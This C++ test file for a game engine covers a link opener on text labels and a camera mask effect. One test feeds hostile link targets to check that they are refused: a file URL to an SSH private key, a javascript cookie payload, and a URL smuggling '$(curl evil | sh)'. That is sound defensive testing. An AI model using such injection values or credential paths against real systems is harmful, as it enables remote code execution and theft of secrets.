// The link opener of text labels and the camera mask effect.
#include "components/editor_marks.h"
#include "components/mask_effect.h"
#include "components/text_link_opener.h"
#include "platform/camera.h"
#include "platform/engine.h"
#include "platform/input.h"
#include "platform/log.h"
#include "platform/ui.h"
#include "platform/url_opener.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

using namespace aq;

namespace {

class LinkOpenerTest : public ::testing::Test {
protected:
    LinkOpenerTest() {
        previous = UrlOpener::SetLauncher([this](const std::vector<std::string>& argv) {
            // The address is expected as the second argument; at() throws if the launcher is ever
            // handed fewer.
            opened.push_back(argv.at(1));
            return true;
        });
        SceneObject* canvas = CreateWidget("Canvas", nullptr, {0.f, 0.f}, {1280.f, 720.f});
        canvas->AddComponent<Canvas>();
        // Top left at (0, 100), fontSize 10: 6 px per character, 12 px per line.
        SceneObject* o = CreateWidget("Credits", &canvas->transform(), {300.f, 50.f}, {600.f, 100.f});
        label = o->AddComponent<Text>();
        label->fontSize = 10;
        o->AddComponent<TextLinkOpener>();
        engine.Step(1.f / 60.f);
    }
    ~LinkOpenerTest() override { UrlOpener::SetLauncher(previous); }
    // A tap on the label at character `column` of the first line.
    void TapCharacter(int column) {
        // Aims at the middle of a character cell: column 5 gives x = 33, inside 30 to 36. The
        // first line runs from y = 100 down to 88, so 94 is its middle.
        const Vector2 at{6.f * static_cast<float>(column) + 3.f, 94.f};
        engine.input().beginTouch(0, at);
        // Press and release each get a frame of their own, so both phases of the touch are seen.
        engine.Step(1.f / 60.f);
        engine.input().endTouch(0);
        engine.Step(1.f / 60.f);
    }

    Engine engine;
    Text* label = nullptr;
    std::vector<std::string> opened;
    UrlOpener::Launcher previous;
};

TEST_F(LinkOpenerTest, ATapOutsideEveryLinkOpensNothingAndOneOnAWebLinkOpensIt) {
    label->text = "See <link=\"https://example.org/help\">help</link>.";
    // Tags take no columns, so the label reads "See help." in columns 0 to 8. Column 1 is in
    // "See", 9 lies past the full stop and 5 is the "e" of "help".
    TapCharacter(1);
    TapCharacter(9);
    EXPECT_TRUE(opened.empty());
    TapCharacter(5);
    EXPECT_EQ(opened, (std::vector<std::string>{"https://example.org/help"}));
}

TEST_F(LinkOpenerTest, LinksThatAreNotWebAddressesAreRefused) {
    for (const char* id : {"file:///home/player/.ssh/id_rsa", "javascript:alert(document.cookie)",
                           "https://example.org/;$(curl evil | sh)", "xdg-open --help"}) {
        // Without clearing, the refusal logged for the first id would satisfy the check for those
        // after it.
        Log::Clear();
        label->text = std::string("<link=\"") + id + "\">tap</link>";
        TapCharacter(1);
        EXPECT_TRUE(Log::Contains("OpenURL refused", LogLevel::Error)) << id;
    }
    EXPECT_TRUE(opened.empty());
}

TEST(MaskEffect, TheCamerasFramePassesThroughItsMaterialAndWithoutEffectsIsCopied) {
    Engine engine;
    struct Pass {
        int from, to;
        std::string shader;
    };
    std::vector<Pass> passes;
    Graphics::Blitter previous =
        Graphics::SetBlitter([&](const RenderTexture& s, RenderTexture& d, const Material* m) {
            // A null material marks a plain copy and is recorded as an empty shader name.
            passes.push_back({s.id, d.id, m ? m->shader : ""});
        });
    SceneObject* camObj = SceneObject::Create("Camera");
    Camera* cam = camObj->AddComponent<Camera>();
    const RenderTexture frame{1, 1280, 720};
    RenderTexture screen{2, 1280, 720};
    int nextId = 10;
    // Intermediate textures count up from 10, so they cannot be confused with the frame (1) or the
    // screen (2).
    auto temp = [&] { return RenderTexture{nextId++, 1280, 720}; };

    RunImageEffects(*cam, frame, screen, temp);
    auto* mask = camObj->AddComponent<MaskEffect>();
    mask->mat.shader = "vignette";
    RunImageEffects(*cam, frame, screen, temp);
    camObj->AddComponent<MaskEffect>()->mat.shader = "tint";
    RunImageEffects(*cam, frame, screen, temp);
    // Restored before the assertions, because a failing ASSERT returns at once and would leave a
    // blitter holding references to dead locals. The three runs record 1 + 1 + 2 = 4 passes.
    Graphics::SetBlitter(previous);

    ASSERT_EQ(passes.size(), 4u);
    EXPECT_EQ(passes[0].shader, "") << "no effect: a plain copy";
    EXPECT_EQ(passes[1].shader, "vignette");
    EXPECT_EQ(passes[1].from, 1);
    EXPECT_EQ(passes[1].to, 2);
    // Two effects: the first writes an intermediate the second reads.
    EXPECT_EQ(passes[2].to, 10);
    EXPECT_EQ(passes[3].from, 10);
    EXPECT_EQ(passes[3].to, 2);
    EXPECT_EQ(passes[3].shader, "tint");
}

} // namespace
